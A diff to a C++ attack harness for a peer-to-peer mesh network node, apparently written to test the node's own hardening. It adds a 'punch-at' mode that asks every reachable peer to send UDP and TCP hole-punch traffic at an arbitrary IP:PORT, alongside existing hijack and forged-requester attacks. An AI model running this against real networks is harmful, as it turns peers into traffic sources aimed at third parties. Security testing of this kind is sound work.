@@ -33,6 +33,10 @@
 //       the client handshake on each with this node's own identity (for
 //       instance a wrong network secret), dropping whatever comes of it;
 //       with --rounds the program ends after R rounds
+//   punch-at --target IP:PORT
+//       asks every peer it has a route to for punch jobs aimed at A:P (UDP
+//       cone and hard-symmetric, TCP); "sent" counts the jobs a peer took
+//       on, and " bytes B" the request bodies sent so far
 // --attack takes a comma-separated list; each round runs them all and
 // prints one line "round N NAME sent M ..." on stdout.
 #include <csignal>
@@ -56,6 +60,7 @@
 #include "gateway/quic_proxy_src.h"
 #include "instance/instance.h"
 #include "pb/peer_rpc.pb.h"
+#include "proto/convert.h"
 #include "route/peer_route.h"
 #include "rpc/packet.h"
 #include "rpc/stub.h"
@@ -274,10 +279,60 @@ struct Attacker {
     co_return opened;
   }
 
+  uint64_t punch_bytes = 0;
+
+  template <class M>
+  asio::awaitable<bool> punch_call(uint32_t dst, typename M::Request req) {
+    using Rpc = std::conditional_t<std::is_same_v<M, ppb::TcpHolePunchRpc::ExchangeMappedAddr>, ppb::TcpHolePunchRpc,
+                                   ppb::UdpHolePunchRpc>;
+    punch_bytes += req.encode_to_vec().size();
+    rpc::ServiceClient<Rpc> client(pm().rpc_manager().stub(dst, inst->global_ctx()->get_network_identity().network_name));
+    rpc::BaseController ctrl;
+    ctrl.timeout_ms = 8000;
+    auto r = co_await client.template call<M>(ctrl, std::move(req));
+    co_return r.has_value();
+  }
+
+  asio::awaitable<int> punch_at() {
+    if (args.targets.empty()) co_return 0;
+    const asio::ip::udp::endpoint at(args.targets.front().address(), args.targets.front().port());
+    using U = ppb::UdpHolePunchRpc;
+    const auto target = proto::socket_addr_to_pb(at);
+    int taken = 0;
+    for (const auto& r : route().list_routes()) {
+      const uint32_t dst = r.peer_id;
+      if (dst == inst->my_peer_id()) continue;
+      rpc::ServiceClient<U> client(pm().rpc_manager().stub(dst, inst->global_ctx()->get_network_identity().network_name));
+      ppb::SelectPunchListenerRequest sel;
+      auto l = co_await client.call<U::SelectPunchListener>(rpc::BaseController{}, sel);
+      if (l && l->listener_mapped_addr) {
+        ppb::SendPunchPacketConeRequest cone;
+        cone.listener_mapped_addr = l->listener_mapped_addr;
+        cone.dest_addr = target;
+        cone.transaction_id = uint32_t(rng());
+        cone.packet_count_per_batch = 2;
+        cone.packet_batch_count = 5;
+        cone.packet_interval_ms = 400;
+        if (co_await punch_call<U::SendPunchPacketCone>(dst, cone)) ++taken;
+        ppb::SendPunchPacketHardSymRequest hard;
+        hard.listener_mapped_addr = l->listener_mapped_addr;
+        hard.public_ips = {proto::ipv4_addr_to_pb(at.address().to_v4())};
+        hard.transaction_id = uint32_t(rng());
+        hard.port_index = uint32_t(rng());
+        if (co_await punch_call<U::SendPunchPacketHardSym>(dst, hard)) ++taken;
+      }
+      ppb::TcpHolePunchRequest tcp;
+      tcp.connector_mapped_addr = target;
+      if (co_await punch_call<ppb::TcpHolePunchRpc::ExchangeMappedAddr>(dst, tcp)) ++taken;
+    }
+    co_return taken;
+  }
+
   asio::awaitable<int> run_one(const std::string& attack) {
     if (attack == "dial") co_return co_await dial();
     if (attack == "kcp-stream") co_return co_await streams(false);
     if (attack == "quic-stream") co_return co_await streams(true);
+    if (attack == "punch-at") co_return co_await punch_at();
     if (attack == "inject-foreign") co_return co_await inject_foreign();
     if (attack == "forge-requester") co_return co_await forge_requester();
     if (attack == "hijack") co_return co_await hijack();
@@ -336,7 +391,7 @@ std::optional<Args> parse(int argc, char** argv) {
   if (a.attacks.empty()) return std::nullopt;
   for (const auto& one : a.attacks)
     if (one != "inject-foreign" && one != "forge-requester" && one != "hijack" && one != "kcp-stream" &&
-        one != "quic-stream" && one != "dial") {
+        one != "quic-stream" && one != "dial" && one != "punch-at") {
       return std::nullopt;
     }
   return a;
@@ -349,6 +404,7 @@ asio::awaitable<void> attack_loop(std::shared_ptr<Attacker> at) {
     for (const auto& attack : at->args.attacks) {
       const int sent = co_await at->run_one(attack);
       line += " " + attack + " sent " + std::to_string(sent);
+      if (attack == "punch-at") line += " bytes " + std::to_string(at->punch_bytes);
     }
     std::cout << line << std::endl;
     if (at->args.rounds && n >= *at->args.rounds) co_return;
